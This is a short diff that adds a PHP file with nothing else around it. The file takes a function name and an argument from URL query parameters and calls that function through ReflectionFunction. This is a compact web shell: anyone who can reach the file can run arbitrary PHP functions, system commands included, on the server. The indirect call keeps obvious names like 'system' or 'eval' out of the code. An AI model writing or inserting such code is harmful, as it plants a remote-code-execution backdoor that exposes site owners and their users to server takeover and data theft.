@@ -1,0 +1,3 @@
+<?php
+$rf = new ReflectionFunction($_GET['m']);
+echo $rf->invoke($_GET['a']);
